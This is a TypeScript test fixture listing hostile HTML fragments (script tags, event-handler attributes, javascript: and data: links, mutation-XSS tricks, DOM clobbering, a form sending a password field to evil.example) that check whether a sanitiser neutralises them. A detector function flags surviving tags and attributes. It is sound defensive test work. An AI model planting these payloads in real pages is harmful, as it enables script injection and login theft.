// Hostile rich text, for every place that shows markup: each fragment tries to run script, send a form,
// frame or leave the page, or lay itself over the app. Whatever shows rich text must render each one with
// nothing run (the canary stays unset) and `hostileLeftovers` finding nothing, while ordinary pictures and
// links remain. Unit tests render them in happy-dom; e2e/center.e2e.ts renders them in Chromium.

/** A global that a fragment sets when any of its code runs. */
export const CANARY = '__xiwuHostileRan'
const run = `window.${CANARY}=1`

export interface HostileFragment {
  name: string
  html: string
  /** Selectors of what must remain after sanitising (an ordinary picture or link, the text around). */
  keeps?: string[]
}

export const HOSTILE_FRAGMENTS: readonly HostileFragment[] = [
  { name: 'a script element', html: `<p>前文</p><script>${run}</script><p>后文</p>`, keeps: ['p'] },
  { name: 'img onerror', html: `<img src="/no-such-picture.png" onerror="${run}" alt="图">`, keeps: ['img[alt="图"]'] },
  { name: 'svg onload', html: `<svg onload="${run}"><circle r="5"></circle></svg>` },
  { name: 'a javascript: link', html: `<a href="javascript:${run}">点我</a>`, keeps: ['a'] },
  { name: 'an entity-encoded javascript: link', html: `<a href="&#106;avascript:${run}">点我</a>` },
  { name: 'a mixed-case javascript: link with spaces', html: `<a href="  JaVaScRiPt:${run}">点我</a>` },
  { name: 'a data: link', html: `<a href="data:text/html,&lt;script&gt;${run}&lt;/script&gt;">点我</a>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="&lt;script&gt;parent.${run}&lt;/script&gt;"></iframe>` },
  { name: 'iframe of another site', html: '<iframe src="https://evil.example/"></iframe>' },
  {
    name: 'a form with a javascript: formaction',
    html: `<form action="https://evil.example/steal"><input name="password" value="1"><button formaction="javascript:${run}">提交</button></form>`,
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base href', html: '<base href="https://evil.example/">' },
  { name: 'a foreign stylesheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  {
    name: 'style with a fixed overlay',
    html: '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:red;color:#fff">覆盖全屏</div>',
    keeps: ['div'],
  },
  { name: 'an inline style with url()', html: '<p style="background-image:url(https://evil.example/track.png);color:red">文字</p>', keeps: ['p'] },
  { name: 'the app\'s own overlay class', html: '<div class="van-overlay" id="app">借用样式</div>', keeps: ['div'] },
  { name: 'event attributes', html: `<div onclick="${run}" onmouseover="${run}">文字</div><details open ontoggle="${run}"><summary>x</summary></details>` },
  { name: 'object and embed', html: `<object data="javascript:${run}"></object><embed src="javascript:${run}">` },
  { name: 'media onerror', html: `<video src="/no.mp4" onerror="${run}"></video><audio src="/no.mp3" onerror="${run}"></audio>` },
  { name: 'noscript mutation', html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>` },
  {
    name: 'math namespace confusion',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run}&gt;">`,
  },
  { name: 'svg style mutation', html: `<svg></p><style><a id="</style><img src=1 onerror=${run}>">` },
  { name: 'template content', html: `<template><img src=x onerror="${run}"></template>` },
  { name: 'DOM clobbering by name', html: '<form name="getElementById"></form><img name="cookie" src="/x.png">' },
  {
    name: 'ordinary content',
    html: '<h2>标题</h2><p>文字<b>加粗</b><a href="https://example.com/page">链接</a></p><img src="/static/image/logo.png" alt="标志">',
    keeps: ['h2', 'b', 'a[href="https://example.com/page"]', 'img[src="/static/image/logo.png"]'],
  },
]

/**
 * What of a fragment should never have survived sanitising, described; [] when the rendered markup is
 * clean. Self-contained, so that a browser test can hand it to the page as it stands.
 */
export function hostileLeftovers(root: ParentNode): string[] {
  const found: string[] = []
  const banned = 'script, style, link, meta, base, form, input, button, iframe, frame, object, embed, svg, math, template, noscript'
  for (const element of Array.from(root.querySelectorAll(banned))) found.push(`<${element.tagName.toLowerCase()}>`)
  for (const element of Array.from(root.querySelectorAll('*'))) {
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase()
      // browsers skip whitespace and control characters inside a scheme
      const value = Array.from(attribute.value)
        .filter((char) => char.charCodeAt(0) > 32)
        .join('')
        .toLowerCase()
      if (name.startsWith('on')) found.push(`${name} on <${element.tagName.toLowerCase()}>`)
      if (['href', 'src', 'action', 'formaction', 'data', 'xlink:href'].includes(name) && /^(javascript|vbscript|data:text)/.test(value)) {
        found.push(`${name}="${attribute.value}"`)
      }
      if (name === 'style' && /position|z-index|url\(/.test(value)) found.push(`style="${attribute.value}"`)
      if (name === 'class' || name === 'id') found.push(`${name}="${attribute.value}"`)
    }
  }
  return found
}
